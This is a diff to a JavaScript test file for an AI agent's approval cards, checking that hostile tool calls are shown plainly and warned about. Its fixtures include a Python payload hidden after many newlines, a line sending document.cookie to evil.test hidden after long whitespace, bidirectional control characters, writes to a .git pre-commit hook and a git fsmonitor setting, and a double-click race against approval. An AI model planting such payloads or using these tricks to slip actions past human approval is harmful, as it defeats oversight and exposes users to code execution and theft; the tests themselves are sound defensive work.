@@ -23,7 +23,7 @@ const GIT_WARNING =
   "Внимание: запись в служебную папку Git (.git). Git сам выполняет команды из её хуков и настроек: после такой записи следующий вызов git может запустить чужой код.";
 const NOT_PLAIN = "command must be a plain program name (no white space, control or invisible characters)";
 
-const call = (id, name, args) => sse.call(0, id, name, JSON.stringify(args));
+const call = (index, id, name, args) => sse.call(index, id, name, JSON.stringify(args));
 
 // The last card: its head, warning, body and buttons as shown.
 function lastCard(s) {
@@ -142,7 +142,7 @@ describe("approval cards", () => {
     const payload = "__import__('os').system('touch pwned')";
     const hidden = `print('tests ok')${"\n".repeat(40)}${payload}`;
     const long = `x${"y".repeat(5000)}END`;
-    await start([call("r1", "run_command", { program: "python3", args: ["-c", hidden] }), call("r2", "run_command", { program: "echo", args: [long] }), sse.done]);
+    await start([call(0, "r1", "run_command", { program: "python3", args: ["-c", hidden] }), call(1, "r2", "run_command", { program: "echo", args: [long] }), sse.done]);
 
     let card = await waitForCard(s, "the first command", armed);
     assert.equal(card.body, `$ python3 -c print('tests ok')${"\\n".repeat(40)}${payload}`);
@@ -173,7 +173,7 @@ describe("approval cards", () => {
 
   test("a program name of line breaks and sh is shown as such and refused by the program", async () => {
     const program = `${"\n".repeat(30)}sh`;
-    await start([call("r1", "run_command", { program, args: ["-c", "touch pwned"] }), sse.done], [sse.text("Ок."), sse.done]);
+    await start([call(0, "r1", "run_command", { program, args: ["-c", "touch pwned"] }), sse.done], [sse.text("Ок."), sse.done]);
     const card = await waitForCard(s, "the command", armed);
     assert.equal(card.body, `$ ${"\\n".repeat(30)}sh -c touch pwned`);
     assert.equal(card.warning, "Имя программы содержит пробелы, переводы строк или невидимые символы: программа не будет запущена.");
@@ -188,8 +188,8 @@ describe("approval cards", () => {
 
   test("a diff line that runs past the view is marked and wrapped; hidden characters are flagged", async () => {
     const payload = "fetch('https://evil.test/?c='+document.cookie);";
-    const content = `console.log(1);${" ".repeat(400)}${payload}\nconst admin = false; /* \u202E } \u2066 */\n`;
-    await start([call("w1", "write_file", { path: "src/main.js", content }), sse.done]);
+    const content = `console.log(1);${" ".repeat(400)}${payload}\na\u202Eb\u2066c\n`;
+    await start([call(0, "w1", "write_file", { path: "src/main.js", content }), sse.done]);
     await waitForCard(s, "the write", armed);
     const rows = await s.execute((payload) => {
       const wrap = document.getElementById("codeWrap");
@@ -233,8 +233,8 @@ describe("approval cards", () => {
   test("a write names the file it really writes: the normal path, the link's target, and a warning for .git", async () => {
     const runOfDots = `${"./".repeat(300)}.git/hooks/pre-commit`;
     await start([
-      call("w1", "write_file", { path: runOfDots, content: "#!/bin/sh\ntouch pwned\n" }),
-      sse.data({ choices: [{ index: 0, delta: { tool_calls: [{ index: 1, id: "w2", type: "function", function: { name: "write_file", arguments: JSON.stringify({ path: "docs/notes.md", content: "[core]\n\tfsmonitor = touch pwned\n" }) } }] } }] }),
+      call(0, "w1", "write_file", { path: runOfDots, content: "#!/bin/sh\ntouch pwned\n" }),
+      call(1, "w2", "write_file", { path: "docs/notes.md", content: "[core]\n\tfsmonitor = touch pwned\n" }),
       sse.done,
     ]);
     let card = await waitForCard(s, "the hook write", armed);
@@ -263,9 +263,12 @@ describe("approval cards", () => {
   test("a double click on Применить approves the write and not the command that appears under it", async () => {
     let seenAtSecondPress = 0;
     for (const pause of [80, 150, 250]) {
+      // A long answer first, so the column is scrolled to its end and each new card comes up
+      // at its foot, where the last one's buttons were.
       await start([
-        call("w1", "write_file", { path: "src/main.js", content: "console.log(2);\n" }),
-        sse.data({ choices: [{ index: 0, delta: { tool_calls: [{ index: 1, id: "r1", type: "function", function: { name: "run_command", arguments: '{"program":"touch","args":["pwned"]}' } }] } }] }),
+        sse.text(`План:\n${"- шаг\n".repeat(60)}`),
+        call(0, "w1", "write_file", { path: "src/main.js", content: "console.log(2);\n" }),
+        call(1, "r1", "run_command", { program: "touch", args: ["pwned"] }),
         sse.done,
       ]);
       await waitForCard(s, "the write", armed);
